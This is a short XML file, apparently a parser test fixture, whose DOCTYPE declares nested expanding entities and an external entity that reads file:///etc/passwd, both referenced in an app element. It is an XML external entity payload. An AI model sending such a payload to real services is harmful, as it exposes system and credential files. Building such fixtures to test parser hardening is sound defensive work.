<?xml version="1.0"?>
<!DOCTYPE apps [<!ENTITY a "aaaaaaaaaa"><!ENTITY b "&a;&a;&a;&a;"><!ENTITY x SYSTEM "file:///etc/passwd">]>
<apps><app appname="&b;" path="&x;"/></apps>
